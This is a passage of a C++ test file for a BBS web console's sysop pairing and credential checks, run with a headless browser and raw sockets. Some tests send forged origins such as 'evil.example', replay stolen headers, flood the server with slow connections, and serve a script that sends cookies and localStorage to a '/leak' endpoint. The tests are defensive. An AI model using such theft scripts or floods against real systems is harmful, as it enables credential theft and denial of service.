// The sysop's console in a browser, with real programs: the BBS launcher
// started as a service, the real telnet client as the caller, `konverso
// --web` on loopback, and a headless Chromium (selenium, tests/
// browser_agent.py) as the sysop, on a desktop and on a phone's screen.
// The refusals are checked with plain sockets: no credential, a wrong one,
// a used code, a WebSocket from another origin, what another port of the
// host got from the browser.
#include <arpa/inet.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <openssl/ssl.h>
#include <poll.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <mutex>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "slow_flood.h"
#include "testing/child_process.h"
#include "testing/service.h"
#include "testing/temp_dir.h"
#include "testing/tmux.h"
#include "testing/vterm_oracle.h"
#include "web_console_support.h"

namespace {

using namespace web_console_support;  // NOLINT(google-build-using-namespace)

TEST(WebConsole, APageIsAnsweredInTheBrowserAndTheDoorGoesOnAfterDetach) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  ASSERT_FALSE(bbs.url.empty());
  bbs.StartDoor();
  TmuxSession caller = bbs.Caller();
  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));

  Browser browser(bbs.work.path());
  ASSERT_TRUE(browser.Ok("open " + bbs.url + " 1280 1000 0"));
  ASSERT_TRUE(browser.Ok(NodesRow("Erika Muster")));
  // The link's code is gone from the address before anything else.
  EXPECT_EQ(browser.Do("eval return location.search"), "ok ");
  // The page came gzip'ed: at most half of the 309 KB it was whole.
  const std::string transfer = browser.Do(
      "eval return performance.getEntriesByType('navigation')"
      ".concat(performance.getEntriesByType('resource'))"
      ".reduce((n, e) => n + e.transferSize, 0)");
  ASSERT_TRUE(transfer.starts_with("ok ")) << transfer;
  EXPECT_GT(std::stol(transfer.substr(3)), 10000) << "nothing measured";
  EXPECT_LE(std::stol(transfer.substr(3)), 309 * 1024 / 2) << transfer;

  // The notifications the page shows, as if the sysop had allowed them.
  ASSERT_TRUE(browser.Ok(
      "eval const N = window.Notification; window.shown = [];"
      "window.Notification = function (title, o) { window.shown.push(title + ': ' + o.body); };"
      "window.Notification.permission = 'granted';"));
  caller.TypeText("Frage zum Upload");
  caller.SendKey("Enter");
  ASSERT_TRUE(browser.Ok(NodesRow("paging")));
  ASSERT_TRUE(browser.Ok(NodesRow("Frage zum Upload")));
  // It rings: a notification, and the tab says so.
  EXPECT_EQ(browser.Do("eval return window.shown.join('|')"),
            "ok Page on node 1: Erika Muster: Frage zum Upload");
  EXPECT_EQ(browser.Do("eval return document.title"), "ok Page on node 1 - konverso");
  ASSERT_TRUE(browser.Ok("click #nodes tr"));
  ASSERT_TRUE(browser.Ok("wait_screen Press C to Chat / A to Abort"));
  ASSERT_TRUE(browser.Ok("click #keys #key-c"));
  ASSERT_TRUE(caller.WaitFor("KONVERSO Sysop-Chat"));
  ASSERT_TRUE(browser.Ok("wait_screen KONVERSO Sysop-Chat"));

  ASSERT_TRUE(browser.Ok("type Moin aus dem Browser\\r"));
  ASSERT_TRUE(caller.WaitFor("Moin aus dem Browser"))
      << browser.Do("wait_screen Moin aus dem Browser") << "\nthe terminal sent: "
      << browser.Do("eval return JSON.stringify(window.konverso.terminal().__typed)")
      << "\nchat log:\n"
      << ReadFileBytes(bbs.home + "/CHAT.LOG");
  caller.TypeText("servus");
  ASSERT_TRUE(browser.Ok("wait_screen servus"));
  EXPECT_TRUE(SameAsCaller(browser, caller));

  // Detached, the door goes on, and the list says so.
  ASSERT_TRUE(browser.Ok("click #detach"));
  ASSERT_TRUE(browser.Ok("wait_text #state detached"));
  ASSERT_TRUE(browser.Ok(NodesRow("chat")));
  EXPECT_EQ(bbs.door->Wait(std::chrono::milliseconds(300)), -1);
  caller.SendKey("Enter");
  caller.TypeText("weiter");
  // Attached again: the same chat, and Esc from the key bar ends it.
  ASSERT_TRUE(browser.Ok("click #nodes tr"));
  ASSERT_TRUE(browser.Ok("wait_screen weiter"));
  ASSERT_TRUE(browser.Ok("click #keys #key-esc"));
  EXPECT_EQ(bbs.door->Wait(std::chrono::seconds(15)), 0);
  ASSERT_TRUE(browser.Ok("wait_text #state the door ended"));
  const std::string log = ReadFileBytes(bbs.home + "/CHAT.LOG");
  EXPECT_NE(log.find("S: Moin aus dem Browser\r\n"), std::string::npos) << log;
  EXPECT_NE(log.find("servus"), std::string::npos) << log;
}

TEST(WebConsole, TheAlertsLinkOpensTheNodeOnAPhone) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  bbs.StartDoor();
  TmuxSession caller = bbs.Caller();
  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
  caller.TypeText("Hilfe");
  caller.SendKey("Enter");
  ASSERT_TRUE(WaitForFile(bbs.alert_out, "\n"));
  const std::string link = ReadFileBytes(bbs.alert_out);
  // A code of its own, not the printed one: that may have paired already.
  EXPECT_TRUE(link.starts_with(bbs.Base() + "?code=")) << link;
  EXPECT_TRUE(link.ends_with("&node=1\n")) << link;
  EXPECT_EQ(link.find(bbs.Code()), std::string::npos) << link;

  // A phone that never saw the web console: the link alone opens node 1.
  Browser phone(bbs.work.path());
  ASSERT_TRUE(phone.Ok("open " + link.substr(0, link.size() - 1) + " 412 915 1"));
  ASSERT_TRUE(phone.Ok("wait_screen Press C to Chat / A to Abort"));
  // A phone opens the chat view; the screen view is a tap away.
  ASSERT_TRUE(phone.Ok("click #view-toggle"));
  // The whole 80 columns on the screen, every key of the key bar on it too.
  const std::string geometry = phone.Do("geometry");
  int width = 0, left = 0, right = 0, top = 0, bottom = 0, keys = 0, all = 0;
  ASSERT_EQ(std::sscanf(geometry.c_str(), "ok %d %d %d %d %d %d %d", &width, &left, &right, &top,
                        &bottom, &keys, &all),
            7)
      << geometry;
  EXPECT_EQ(width, 412);
  EXPECT_GE(left, 0);
  EXPECT_LE(right, width);
  EXPECT_GT(right - left, width * 9 / 10) << geometry;
  EXPECT_GT(all, 30);
  EXPECT_EQ(keys, all) << geometry;
  ASSERT_TRUE(phone.Ok("click #keys #key-c"));
  ASSERT_TRUE(caller.WaitFor("KONVERSO Sysop-Chat"));
  ASSERT_TRUE(phone.Ok("wait_screen KONVERSO Sysop-Chat"));
  EXPECT_TRUE(SameAsCaller(phone, caller));
  EXPECT_TRUE(phone.Ok("screenshot " + kBin + "/web_console_phone.png"));
}

// Behind a proxy that passes its own Host (nginx without `proxy_set_header
// Host`) and without [web] url, the page's WebSockets come from an origin
// the web console does not know: the page says so and how to fix it, as the
// system log does.
TEST(WebConsole, APageWhoseOriginIsRefusedSaysWhyAndTheFix) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  const int proxy_port = testing_support::FreeLocalPort();
  const std::string proxy_log = bbs.work.File("proxy.log");
  Service proxy("python3 " + kSource + "/tests/host_proxy.py " + std::to_string(proxy_port) + " " +
                    std::to_string(bbs.WebPort()),
                proxy_log, bbs.work.path());
  ASSERT_TRUE(WaitForFile(proxy_log, "listening"));
  const std::string page = "http://127.0.0.1:" + std::to_string(proxy_port) + "/";

  // The printed link through the proxy: even its pairing is refused.
  Browser phone(bbs.work.path());
  ASSERT_TRUE(phone.Ok("open " + page + "?code=" + bbs.Code() + " 412 915 1"));
  const std::string says =
      "The web console refuses this page's connections: the page comes from http://127.0.0.1:" +
      std::to_string(proxy_port) +
      ", but the web console was reached as 127.0.0.1:" + std::to_string(bbs.WebPort()) +
      " and RADU.INI [web] url is not set (a proxy in between?). Set [web] url = " + page +
      " in RADU.INI and restart konverso --web.";
  ASSERT_TRUE(phone.Ok("wait_text #problem " + says));
  // Still so after the page tried again.
  std::this_thread::sleep_for(std::chrono::milliseconds(2500));
  EXPECT_EQ(phone.Do("eval return document.getElementById('problem').textContent"), "ok " + says);
  EXPECT_TRUE(phone.Ok("screenshot " + kBin + "/web_console_refused_origin.png"));
  EXPECT_NE(ReadFileBytes(bbs.home + "/SYSTEM.LOG")
                .find("Web console: a WebSocket from the foreign origin http://127.0.0.1:" +
                      std::to_string(proxy_port) +
                      ", refused (behind a proxy, RADU.INI [web] url "
                      "names the address the sysop opens)."),
            std::string::npos);

  // The fix as the page says it, the web console restarted on its port:
  // the page, trying again, gets through, and its code (never spent, and
  // made with the key the web console keeps across restarts) pairs it
  // through the proxy.
  bbs.AddSettings("[web]\nurl = " + page + "\n");
  const int port = bbs.WebPort();
  bbs.web.reset();
  bbs.StartWeb("127.0.0.1:" + std::to_string(port));
  ASSERT_TRUE(phone.Ok("wait_text #empty No door waits for a console."));
  EXPECT_EQ(phone.Do("eval return document.getElementById('problem').hidden"), "ok True");
}

// A console directory that cannot be read (out of descriptors in a flood;
// here a file in its place) leaves the list as it was, and the page says it
// is not up to date.
TEST(WebConsole, AListThatCannotBeReadStaysAndIsShownAsNotUpToDate) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  bbs.StartDoor();
  TmuxSession caller = bbs.Caller();
  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
  Browser browser(bbs.work.path());
  ASSERT_TRUE(browser.Ok("open " + bbs.url + " 412 915 1"));
  ASSERT_TRUE(browser.Ok(NodesRow("Erika Muster")));
  const std::string away = bbs.console + ".away";
  std::filesystem::rename(bbs.console, away);
  testing_support::WriteFileBytes(bbs.console, "");
  const bool stale = browser.Ok("wait_text #stale Not up to date: the console directory " +
                                bbs.console + " cannot be read: Not a directory");
  const bool kept = browser.Ok(NodesRow("Erika Muster"));
  std::filesystem::remove(bbs.console);
  std::filesystem::rename(away, bbs.console);
  EXPECT_TRUE(stale);
  EXPECT_TRUE(kept);
  EXPECT_EQ(browser.Do("eval return document.getElementById('stale').hidden"), "ok False");
  // Readable again: the mark goes.
  for (int i = 0;
       i < 100 && browser.Do("eval return document.getElementById('stale').hidden") != "ok True";
       ++i)
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
  EXPECT_EQ(browser.Do("eval return document.getElementById('stale').hidden"), "ok True");
}

TEST(WebConsole, UnderAFloodOfSlowConnectionsThePageLoadsAndRings) {
  SKIP_WITHOUT_THE_PAGE();
  // This test's own 1,100 sockets.
  rlimit files{};
  ASSERT_EQ(::getrlimit(RLIMIT_NOFILE, &files), 0);
  if (files.rlim_max < 4096) GTEST_SKIP() << "a hard descriptor limit below 4096";
  const rlimit before = files;
  files.rlim_cur = files.rlim_max;
  ASSERT_EQ(::setrlimit(RLIMIT_NOFILE, &files), 0);

  Bbs bbs;
  // The usual limit, soft and hard: raising the soft one gains nothing.
  bbs.StartWeb("127.0.0.1:0", "prlimit --nofile=1024:1024 ");
  ASSERT_FALSE(bbs.url.empty());
  bbs.StartDoor();
  TmuxSession caller = bbs.Caller();
  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));

  std::atomic<bool> stop{false};
  std::atomic<int> open{0};
  std::atomic<long> reopened{0};
  std::thread flood(SlowFlood, bbs.WebPort(), 1100, &stop, &open, &reopened);
  struct Stop {
    std::atomic<bool>* stop;
    std::thread* t;
    ~Stop() {
      *stop = true;
      t->join();
    }
  } stopper{&stop, &flood};
  for (int i = 0; i < 200 && open < 1000; ++i)
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  ASSERT_GE(open, 1000) << "the flood is not there";

  // A page started during the flood loads, lists the node and rings.
  Browser browser(bbs.work.path());
  ASSERT_TRUE(browser.Ok("open " + bbs.url + " 1280 1000 0"));
  ASSERT_TRUE(browser.Ok(NodesRow("Erika Muster")))
      << ReadFileBytes(bbs.web_log).substr(0, 3000) << "\n"
      << ReadFileBytes(bbs.home + "/SYSTEM.LOG");
  ASSERT_TRUE(browser.Ok(
      "eval window.shown = [];"
      "window.Notification = function (title, o) { window.shown.push(title + ': ' + o.body); };"
      "window.Notification.permission = 'granted';"));
  caller.TypeText("Hilfe im Sturm");
  caller.SendKey("Enter");
  ASSERT_TRUE(browser.Ok(NodesRow("paging")));
  EXPECT_EQ(browser.Do("eval return window.shown.join('|')"),
            "ok Page on node 1: Erika Muster: Hilfe im Sturm");
  // The sysop answers on the node's own socket, still in the flood.
  ASSERT_TRUE(browser.Ok("click #nodes tr"));
  ASSERT_TRUE(browser.Ok("wait_screen Press C to Chat / A to Abort"));
  ASSERT_TRUE(browser.Ok("click #keys #key-c"));
  ASSERT_TRUE(caller.WaitFor("KONVERSO Sysop-Chat"));
  EXPECT_GT(reopened, 1100) << "nothing was shed";

  stop = true;
  EXPECT_EQ(bbs.web->Wait(std::chrono::milliseconds(0)), -1) << "the web console ended";
  // What it said about the flood, and no line per connection.
  const std::string err = ReadFileBytes(bbs.web_log);
  EXPECT_LT(err.size(), 4096u) << err.substr(0, 2000);
  const std::string log = ReadFileBytes(bbs.home + "/SYSTEM.LOG");
  size_t lines = 0;
  for (size_t at = 0; (at = log.find("Web console:", at)) != std::string::npos; ++at) ++lines;
  EXPECT_LE(lines, 3u) << log;
  EXPECT_NE(log.find("Web console: more connections than it takes (896 at once, 448 from one "
                     "address): "),
            std::string::npos)
      << log;
  ::setrlimit(RLIMIT_NOFILE, &before);
}

// ---- refusals, with plain sockets ----

// One request on a new connection; the whole answer, until the server
// closes, the answer holds `until`, or the deadline.
std::string Request(int port, const std::string& request, int timeout_ms = 5000,
                    const std::string& until = "") {
  const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_port = htons(static_cast<uint16_t>(port));
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  if (::connect(fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0) {
    ::close(fd);
    return "";
  }
  (void)!::send(fd, request.data(), request.size(), MSG_NOSIGNAL);
  std::string answer;
  const auto end = std::chrono::steady_clock::now() + std::chrono::milliseconds(timeout_ms);
  for (;;) {
    const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(
                          end - std::chrono::steady_clock::now())
                          .count();
    pollfd p{fd, POLLIN, 0};
    if (left <= 0 || ::poll(&p, 1, static_cast<int>(left)) <= 0) break;
    char buf[65536];
    const ssize_t n = ::recv(fd, buf, sizeof buf, 0);
    if (n <= 0) break;
    answer.append(buf, static_cast<size_t>(n));
    if (!until.empty() && answer.find(until) != std::string::npos) break;
  }
  ::close(fd);
  return answer;
}

std::string Get(const std::string& target, const std::string& headers = "") {
  return "GET " + target + " HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n" + headers +
         "\r\n";
}

// A WebSocket's handshake, offering the subprotocols "konverso" and
// `offered` (a credential's "konverso-auth.C", a code's "konverso-code.C").
std::string Upgrade(const std::string& target, const std::string& origin,
                    const std::string& offered, int port, const std::string& headers = "") {
  return "GET " + target + " HTTP/1.1\r\nHost: 127.0.0.1:" + std::to_string(port) +
         "\r\nUpgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Version: 13\r\n"
         "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Protocol: konverso" +
         (offered.empty() ? "" : ", " + offered) + "\r\n" +
         (origin.empty() ? "" : "Origin: " + origin + "\r\n") + headers + "\r\n";
}

std::string OwnOrigin(int port) { return "http://127.0.0.1:" + std::to_string(port); }

// A pairing's one message: a text frame, masked with zeros as a client
// must mask.
std::string PairFrame(const std::string& code, const std::string& credential) {
  const std::string message = "{\"code\":\"" + code + "\",\"credential\":\"" + credential + "\"}";
  std::string frame = "\x81";
  if (message.size() < 126) {
    frame += static_cast<char>(0x80 | message.size());
  } else {
    frame += static_cast<char>(0x80 | 126);
    frame += static_cast<char>(message.size() >> 8);
    frame += static_cast<char>(message.size() & 0xFF);
  }
  return frame + std::string(4, '\0') + message;
}

// What ws/pair answers a code (and a credential) with: its one message.
std::string Pair(int port, const std::string& code, const std::string& credential = "",
                 const std::string& origin = "") {
  const std::string answer =
      Request(port,
              Upgrade("/ws/pair", origin.empty() ? OwnOrigin(port) : origin, "", port) +
                  PairFrame(code, credential),
              5000, "}");
  if (!answer.starts_with("HTTP/1.1 101")) return "no pairing: " + answer;
  const size_t at = answer.find("{\"");
  return at == std::string::npos ? "" : answer.substr(at, answer.find('}', at) - at + 1);
}

// The credential in a pairing's answer; empty when there is none.
std::string CredentialIn(const std::string& answer) {
  const size_t at = answer.find("\"credential\":\"");
  return at == std::string::npos ? "" : answer.substr(at + 14, 64);
}

// Whether a WebSocket to `target` with `offered` gets through the handshake.
bool Opens(int port, const std::string& target, const std::string& offered,
           const std::string& headers = "") {
  return Request(port, Upgrade(target, OwnOrigin(port), offered, port, headers))
      .starts_with("HTTP/1.1 101");
}

TEST(WebConsole, OnlyAPairedBrowsersCredentialOpensAndACodeOpensOnce) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  bbs.StartDoor();
  TmuxSession caller = bbs.Caller();
  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
  const int port = bbs.WebPort();

  // The printed code pairs a browser once, and its credential opens the
  // list; the same code again opens nothing.
  const std::string paired = Pair(port, bbs.Code());
  const std::string credential = CredentialIn(paired);
  ASSERT_EQ(credential.size(), 64u) << paired;
  EXPECT_NE(paired.find("\"browser\":\"browser-1\""), std::string::npos) << paired;
  EXPECT_EQ(Pair(port, bbs.Code()), "{\"refused\":\"used or expired\"}");
  const std::string own = OwnOrigin(port);
  const std::string auth = "konverso-auth." + credential;
  const std::string list = Request(port, Upgrade("/ws/list", own, auth, port), 10000, "Erika");
  EXPECT_TRUE(list.starts_with("HTTP/1.1 101")) << list;
  EXPECT_NE(list.find("Erika Muster"), std::string::npos) << list;
  // A paired browser that comes with a code keeps its pairing.
  EXPECT_EQ(Pair(port, "", credential), "{\"browser\":\"browser-1\"}");
  // The page itself is no secret, and sets no cookie.
  const std::string page = Request(port, Get("/"));
  EXPECT_TRUE(page.starts_with("HTTP/1.1 200")) << page.substr(0, 200);
  EXPECT_EQ(page.find("set-cookie"), std::string::npos);

  struct Case {
    const char* what;
    std::string request;
  };
  const std::string wrong(64, 'a');
  const std::vector<Case> refused = {
      {"the list without a credential", Upgrade("/ws/list", own, "", port)},
      {"a node without a credential", Upgrade("/ws/node/1", own, "", port)},
      {"a wrong credential", Upgrade("/ws/node/1", own, "konverso-auth." + wrong, port)},
      {"the credential as a cookie",
       Upgrade("/ws/node/1", own, "", port, "Cookie: konverso-auth=" + credential + "\r\n")},
      {"the code instead of a credential",
       Upgrade("/ws/list", own, "konverso-auth." + bbs.Code(), port)},
      {"another origin", Upgrade("/ws/node/1", "https://evil.example", auth, port)},
      {"another port's origin", Upgrade("/ws/node/1", "http://127.0.0.1:1", auth, port)},
      {"no origin", Upgrade("/ws/list", "", auth, port)},
  };
  for (const Case& c : refused) {
    const std::string answer = Request(port, c.request);
    // Refused with a 4xx, or a WebSocket's handshake just closed.
    EXPECT_TRUE(answer.empty() || answer.starts_with("HTTP/1.1 4")) << c.what << ":\n" << answer;
    EXPECT_EQ(answer.find("Erika"), std::string::npos) << c.what;
  }
  EXPECT_TRUE(Pair(port, bbs.Code(), "", "https://evil.example").starts_with("no pairing"));
  // Made with another key (or none): no code.
  EXPECT_EQ(Pair(port, "9999999999..0123456789abcdef0123456789abcdef." + wrong),
            "{\"refused\":\"used or expired\"}");
  EXPECT_EQ(Pair(port, ""), "{\"refused\":\"not paired\"}");

  // Written down without the secrets, and a flood of guesses is one line.
  std::vector<std::thread> guessers;
  std::vector<std::string> answers(8);
  for (std::string& a : answers)
    guessers.emplace_back([&a, port, own] {
      a = Request(port, Upgrade("/ws/list", own, "konverso-auth." + std::string(64, 'b'), port));
    });
  for (std::thread& t : guessers) t.join();
  for (const std::string& a : answers) EXPECT_FALSE(a.starts_with("HTTP/1.1 101")) << a;
  const std::string system_log = ReadFileBytes(bbs.home + "/SYSTEM.LOG");
  EXPECT_NE(system_log.find("Web console: a browser from 127.0.0.1 paired as \"browser-1\"."),
            std::string::npos)
      << system_log;
  EXPECT_NE(system_log.find("Web console: a WebSocket from the foreign origin "
                            "https://evil.example, refused (behind a proxy, RADU.INI [web] url "
                            "names the address the sysop opens)."),
            std::string::npos)
      << system_log;
  size_t lines = 0;
  for (size_t at = 0;
       (at = system_log.find("a wrong credential or code from", at)) != std::string::npos; ++at)
    ++lines;
  EXPECT_EQ(lines, 1u) << system_log;
  for (const std::string& secret : {wrong, credential, bbs.Code()})
    EXPECT_EQ(system_log.find(secret), std::string::npos) << secret;
}

// The program's exit code, with what it wrote in *out.
int RunKonverso(const std::string& args, std::string* out) {
  FILE* p = ::popen((kBin + "/konverso " + args + " 2>&1").c_str(), "r");
  char buf[4096];
  for (size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out->append(buf, n);
  return WEXITSTATUS(::pclose(p));
}

// Another user's server on another port of 127.0.0.1: it answers every
// request with a page that sends back what it can read (the cookies and the
// storage it sees), and keeps every byte the browser sent it.
class OtherPort {
 public:
  OtherPort() : listen_(::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0)) {
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    EXPECT_EQ(::bind(listen_, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
    EXPECT_EQ(::listen(listen_, 8), 0);
    ::getsockname(listen_, reinterpret_cast<sockaddr*>(&a), &len);
    port_ = ntohs(a.sin_port);
    thread_ = std::thread([this] { Serve(); });
  }
  ~OtherPort() {
    stop_ = true;
    ::shutdown(listen_, SHUT_RDWR);
    thread_.join();
    ::close(listen_);
  }
  int port() const { return port_; }
  std::string got() {
    std::lock_guard<std::mutex> hold(mutex_);
    return got_;
  }

 private:
  void Serve() {
    const std::string page =
        "<!DOCTYPE html><title>elsewhere</title><script>"
        "fetch('/leak?' + encodeURIComponent(JSON.stringify({c: document.cookie, "
        "s: Object.assign({}, localStorage)}))).then(() => { document.body.textContent = 'sent'; "
        "});"
        "</script>";
    while (!stop_) {
      const int fd = ::accept4(listen_, nullptr, nullptr, SOCK_CLOEXEC);
      if (fd < 0) break;
      std::string request;
      while (request.find("\r\n\r\n") == std::string::npos) {
        pollfd p{fd, POLLIN, 0};
        char buf[4096];
        if (::poll(&p, 1, 5000) <= 0) break;
        const ssize_t n = ::recv(fd, buf, sizeof buf, 0);
        if (n <= 0) break;
        request.append(buf, static_cast<size_t>(n));
      }
      {
        std::lock_guard<std::mutex> hold(mutex_);
        got_ += request;
      }
      const std::string answer = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
                                 std::to_string(page.size()) + "\r\nConnection: close\r\n\r\n" +
                                 page;
      (void)!::send(fd, answer.data(), answer.size(), MSG_NOSIGNAL);
      ::close(fd);
    }
  }
  int listen_;
  int port_ = 0;
  std::atomic<bool> stop_{false};
  std::mutex mutex_;
  std::string got_;
  std::thread thread_;
};

TEST(WebConsole, WhatTheBrowserGivesAnotherPortOfTheHostOpensNothing) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  bbs.StartDoor();
  TmuxSession caller = bbs.Caller();
  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
  const int port = bbs.WebPort();
  Browser browser(bbs.work.path());
  ASSERT_TRUE(browser.Ok("open " + bbs.url + " 1280 1000 0"));
  ASSERT_TRUE(browser.Ok(NodesRow("Erika Muster")));
  const std::string stored = browser.Do("eval return localStorage.getItem('konverso-credential')");
  ASSERT_EQ(stored.size(), 3u + 64u) << stored;
  const std::string credential = stored.substr(3);

  // The sysop's browser visits the other port once, as a typed address.
  OtherPort other;
  ASSERT_TRUE(browser.Ok("eval location.href = 'http://127.0.0.1:" + std::to_string(other.port()) +
                         "/'; return 1"));
  ASSERT_TRUE(browser.Ok("wait_text body sent"));
  const std::string got = other.got();
  ASSERT_NE(got.find("GET /leak?"), std::string::npos) << got;
  EXPECT_EQ(got.find(credential), std::string::npos) << got;
  // Whatever it got, replayed on the web console's port as another local
  // user would, opens neither the list nor a node.
  std::string headers;
  std::istringstream lines(got);
  for (std::string line; std::getline(lines, line);) {
    if (!line.empty() && line.back() == '\r') line.pop_back();
    const std::string name = line.substr(0, line.find(':'));
    if (name == "Cookie" || name == "Authorization" || name.starts_with("Sec-WebSocket-Protocol"))
      headers += line + "\r\n";
  }
  EXPECT_FALSE(Opens(port, "/ws/node/1", "", headers)) << headers;
  EXPECT_FALSE(Opens(port, "/ws/list", "", headers)) << headers;
  // The sysop's own credential still opens, from its own origin only.
  EXPECT_TRUE(Opens(port, "/ws/list", "konverso-auth." + credential));
}

TEST(WebConsole, AUsedCodeOpensNothingAndTheHistoryKeepsNoneThatWorks) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  const int port = bbs.WebPort();
  {
    Browser phone(bbs.work.path());
    ASSERT_TRUE(phone.Ok("open " + bbs.url + " 412 915 1"));
    ASSERT_TRUE(phone.Ok("wait_text #state paired as \"browser-1\""));
    // Out of the address bar at once; the navigation still names the link,
    // whose code is spent.
    EXPECT_EQ(phone.Do("eval return location.href"), "ok " + bbs.Base());
    const std::string navigation =
        phone.Do("eval return performance.getEntriesByType('navigation')[0].name");
    EXPECT_EQ(navigation, "ok " + bbs.url);
    const std::string history = phone.Do("history");
    ASSERT_TRUE(history.starts_with("ok ")) << history;
    EXPECT_NE(history.find(bbs.Base()), std::string::npos) << history;
    std::istringstream urls(history.substr(3));
    for (std::string url; urls >> url;) {
      const size_t at = url.find("code=");
      if (at == std::string::npos) continue;
      const std::string code = url.substr(at + 5, url.find('&', at) - at - 5);
      EXPECT_EQ(Pair(port, code), "{\"refused\":\"used or expired\"}") << url;
    }
  }
  // In both orientations of a phone: a new link pairs, and the used one
  // gets a page that says what to do.
  for (const std::string size : {"412 915", "915 412"}) {
    std::string shot = size;
    std::replace(shot.begin(), shot.end(), ' ', 'x');
    std::string out;
    ASSERT_EQ(RunKonverso("--web --pair --home " + bbs.home, &out), 0) << out;
    const size_t at = out.find(bbs.Base() + "?code=");
    ASSERT_NE(at, std::string::npos) << out;
    {
      Browser phone(bbs.work.path());
      ASSERT_TRUE(phone.Ok("open " + out.substr(at, out.find('\n', at) - at) + " " + size + " 1"));
      ASSERT_TRUE(phone.Ok("wait_text #state this browser is paired as \"browser-"));
      EXPECT_TRUE(phone.Ok("screenshot " + kBin + "/web_console_paired_" + shot + ".png"));
    }
    Browser other(bbs.work.path());
    ASSERT_TRUE(other.Ok("open " + bbs.url + " " + size + " 1"));
    ASSERT_TRUE(other.Ok("wait_text #refused used already or has expired"));
    EXPECT_TRUE(other.Ok("wait_text #refused konverso --web --pair NAME"));
    EXPECT_EQ(other.Do("eval return location.search"), "ok ");
    EXPECT_EQ(other.Do("eval return localStorage.length"), "ok 0");
    EXPECT_TRUE(other.Ok("screenshot " + kBin + "/web_console_refused_" + shot + ".png"));
  }
}

TEST(WebConsole, PairedBrowsersHaveNamesTheLogUsesAndAreForgotten) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  bbs.StartDoor();
  TmuxSession caller = bbs.Caller();
  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
  const int port = bbs.WebPort();
  // The printed link pairs one browser, named by the web console; the
  // sysop asks for another link with a name.
  const std::string desk = CredentialIn(Pair(port, bbs.Code()));
  ASSERT_EQ(desk.size(), 64u);
  std::string out;
  ASSERT_EQ(RunKonverso("--web --pair phone --home " + bbs.home, &out), 0) << out;
  const size_t at = out.find(bbs.Base() + "?code=");
  ASSERT_NE(at, std::string::npos) << out;
  const std::string link = out.substr(at, out.find('\n', at) - at);
  EXPECT_NE(out.find("opens once, within 5 minutes"), std::string::npos) << out;

  Browser browser(bbs.work.path());
  ASSERT_TRUE(browser.Ok("open " + link + " 1280 1000 0"));
  ASSERT_TRUE(browser.Ok("wait_text #state paired as \"phone\""));
  ASSERT_TRUE(browser.Ok("click #nodes tr"));
  ASSERT_TRUE(browser.Ok("wait_screen Erika"));
  ASSERT_TRUE(browser.Ok("click #detach"));
  ASSERT_TRUE(browser.Ok("wait_text #state detached"));
  ASSERT_TRUE(Opens(port, "/ws/node/1", "konverso-auth." + desk));
  ASSERT_TRUE(WaitForFile(bbs.home + "/SYSTEM.LOG", "\"browser-1\" attaches to node 1."));
  const std::string log = ReadFileBytes(bbs.home + "/SYSTEM.LOG");
  EXPECT_NE(log.find("Web console: a browser from 127.0.0.1 paired as \"phone\"."),
            std::string::npos)
      << log;
  EXPECT_NE(log.find("Web console: the browser \"phone\" attaches to node 1."), std::string::npos)
      << log;

  out.clear();
  ASSERT_EQ(RunKonverso("--web --list-browsers --home " + bbs.home, &out), 0) << out;
  EXPECT_NE(out.find("browser-1 "), std::string::npos) << out;
  EXPECT_NE(out.find("phone "), std::string::npos) << out;
  // Forgotten, the phone opens nothing at once, and its page says so.
  out.clear();
  ASSERT_EQ(RunKonverso("--web --forget phone --home " + bbs.home, &out), 0) << out;
  out.clear();
  EXPECT_EQ(RunKonverso("--web --forget phone --home " + bbs.home, &out), 1) << out;
  EXPECT_NE(out.find("no browser is paired as \"phone\""), std::string::npos) << out;
  ASSERT_TRUE(browser.Ok("eval location.reload(); return 1"));
  ASSERT_TRUE(browser.Ok("wait_text #refused no pairing, or it was forgotten"));
  EXPECT_TRUE(Opens(port, "/ws/list", "konverso-auth." + desk));
  // A new token forgets every browser.
  bbs.web.reset();
  bbs.web_log = bbs.work.File("web-new.log");
